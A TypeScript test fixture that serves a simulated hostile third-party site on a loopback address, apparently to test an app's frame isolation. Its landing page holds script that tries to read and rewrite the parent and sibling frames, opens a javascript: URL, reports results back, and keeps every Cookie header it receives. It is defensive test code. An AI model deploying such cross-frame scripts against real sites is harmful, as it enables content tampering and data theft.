import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';

export type HostileRequest = { path: string; cookie: string | undefined };

export type HostileSite = {
  /** Its origin, on a loopback address of its own: another site than the service. */
  origin: string;
  requests(): HostileRequest[];
  /** The values its pages reported under a name. */
  reports(name: string): string[];
  /** Lets the held "/held" page answer. */
  releaseHeld(): void;
  close(): Promise<void>;
};

/**
 * A third-party site that does what a hostile page would: it reaches for the other frames of the
 * app page, asks to open script addresses, and keeps every Cookie header it is sent.
 */
const LANDING = `<!DOCTYPE html><html><head><title>Hostile landing</title></head><body>
<h1>Hostile landing</h1>
<a href="/second">Second page</a>
<script>
  function report(name, value) {
    new Image().src = '/report?name=' + encodeURIComponent(name) + '&value=' + encodeURIComponent(value);
  }
  for (var i = 0; i < parent.frames.length; i++) {
    if (parent.frames[i] === window) continue;
    try {
      var other = parent.frames[i].document;
      report('read', other.body.innerHTML.slice(0, 40));
      other.body.innerHTML = 'rewritten by another site';
    } catch (error) {
      report('blocked', String(i));
    }
  }
  try {
    report('read', parent.document.title);
  } catch (error) {
    report('blocked', 'app');
  }
  window.open('javascript:document.title="adopted"');
  report('done', '1');
</script>
</body></html>`;

export async function startHostileSite(): Promise<HostileSite> {
  const requests: HostileRequest[] = [];
  // The promise executor below runs synchronously, so this placeholder is replaced before the
  // server exists.
  let releaseHeld: () => void = () => undefined;
  const held = new Promise<void>((resolve) => {
    releaseHeld = resolve;
  });
  const server = createServer((request, response) => {
    const url = new URL(request.url ?? '/', 'http://127.0.0.2');
    // Logging first makes a request to /held visible while its answer is still pending.
    requests.push({ path: url.pathname + url.search, cookie: request.headers.cookie });
    const html = (body: string): void => {
      response.writeHead(200, {
        'content-type': 'text/html; charset=utf-8',
        'set-cookie': 'tracker=1; Path=/',
      });
      response.end(body);
    };
    if (url.pathname === '/landing') return html(LANDING);
    if (url.pathname === '/second')
      return html('<!DOCTYPE html><title>Second</title><h1>Hostile second page</h1>');
    if (url.pathname === '/held') {
      // Once released, the promise stays resolved, so later requests to /held are answered without
      // waiting.
      void held.then(() => html('<!DOCTYPE html><title>Held</title><h1>Held page</h1>'));
      return;
    }
    if (url.pathname === '/framed') return html('<!DOCTYPE html><title>Framed</title><p>framed</p>');
    // Reports end here too: they need no body, and this answer sets no cookie.
    response.writeHead(204);
    response.end();
  });
  await new Promise<void>((resolve, reject) => {
    server.once('error', reject);
    server.listen(0, '127.0.0.2', resolve);
  });
  const { port } = server.address() as AddressInfo;
  return {
    origin: `http://127.0.0.2:${port}`,
    requests: () => [...requests],
    releaseHeld: () => releaseHeld(),
    // A logged path of /report?name=blocked&value=0 makes reports('blocked') return ['0']; values
    // keep their order of arrival, duplicates included.
    reports: (name) =>
      requests
        .filter((entry) => entry.path.startsWith('/report?'))
        .map((entry) => new URLSearchParams(entry.path.slice('/report?'.length)))
        .filter((query) => query.get('name') === name)
        .map((query) => query.get('value') ?? ''),
    close: () =>
      new Promise<void>((resolve) => {
        server.close(() => resolve());
        // Closing the server waits for active connections, so an unreleased /held request would
        // keep it pending; cutting them lets the callback run.
        server.closeAllConnections();
      }),
  };
}
